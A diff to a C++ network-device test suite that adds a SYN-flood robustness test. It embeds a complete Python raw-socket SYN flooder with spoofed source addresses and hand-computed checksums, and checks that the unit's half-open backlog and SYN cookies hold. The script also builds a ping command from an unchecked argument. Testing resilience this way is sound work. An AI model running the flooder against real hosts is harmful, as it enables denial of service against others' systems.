@@ -294,4 +294,57 @@ TEST_F(UnitHostilePeersTest, AnArpFloodLeavesTheUnitsAddressToOtherHosts)
     StormSurvived("arp", 125000, 2);
 }
 
+// SYN flood: 10,000 SYNs to the telnet port at 2,500 a second (the pace of
+// scapy's sendp), from random sources in 198.18.0.0/15 or from the
+// attacker's own address with random ports (whose kernel resets each
+// SYN-ACK). The listener keeps its backlog of 64 half-open connections,
+// which hold no buffers; the SYNs past it are answered with SYN cookies,
+// which SHOW TCP counts.
+constexpr char SYN_FLOOD[] = R"(import os, random, socket, struct, sys, time
+target, count, spoofed = sys.argv[1], int(sys.argv[2]), sys.argv[3] == 'spoofed'
+os.system('ping -c 1 -W 1 ' + target + ' > /dev/null')
+mac = next(l.split()[3] for l in open('/proc/net/arp') if l.split()[0] == target)
+own = open('/sys/class/net/eth0/address').read().strip()
+def sum16(data):
+    total = sum(struct.unpack('!%dH' % (len(data) // 2), data))
+    while total >> 16:
+        total = (total & 0xFFFF) + (total >> 16)
+    return ~total & 0xFFFF
+link = bytes.fromhex(mac.replace(':', '') + own.replace(':', '')) + b'\x08\x00'
+s = socket.socket(socket.AF_PACKET, socket.SOCK_RAW)
+s.bind(('eth0', 0))
+dst = socket.inet_aton(target)
+start = time.monotonic()
+sent = 0
+while sent < count and time.monotonic() < start + 30:
+    if spoofed:
+        src = struct.pack('!BBH', 198, random.choice((18, 19)), random.randint(1, 0xFFFE))
+    else:
+        src = socket.inet_aton('198.18.1.1')
+    tcp = struct.pack('!HHIIBBHHH', random.randint(1024, 65535), 23, random.getrandbits(32), 0, 0x50, 0x02, 8192, 0, 0)
+    tcp = tcp[:16] + struct.pack('!H', sum16(src + dst + struct.pack('!BBH', 0, 6, len(tcp)) + tcp)) + tcp[18:]
+    ip = struct.pack('!BBHHHBBH4s4s', 0x45, 0, 40, sent & 0xFFFF, 0, 64, 6, 0, src, dst)
+    ip = ip[:10] + struct.pack('!H', sum16(ip)) + ip[12:]
+    s.send(link + ip + tcp)
+    sent += 1
+    if sent % 100 == 0:
+        time.sleep(max(0.0, start + sent / 2500 - time.monotonic()))
+print('sent', sent)
+)";
+
+TEST_F(UnitHostilePeersTest, SynFloodKeepsHalfOpenConnectionsInTheirBacklog)
+{
+    for (const char *kind : {"spoofed", "one-source"}) {
+        const int64_t cookies = TcpCounter("SYN Cookies Sent:");
+        std::string said;
+        EXPECT_TRUE(HostileSurvives(Unit(), {HOSTILE_PYTHON, "-c", SYN_FLOOD, HOSTILE_VLAN1_ADDRESS, "10000", kind},
+                                    60s, &said))
+            << kind;
+        EXPECT_NE(said.find("sent 10000"), std::string::npos) << said;
+        EXPECT_GT(TcpCounter("SYN Cookies Sent:"), cookies) << kind;
+        EXPECT_LE(TcpCounter("Half-open Now:"), 64);
+        EXPECT_EQ(TcpCounter("Half-open Peak:"), 64);
+    }
+}
+
 }  // namespace
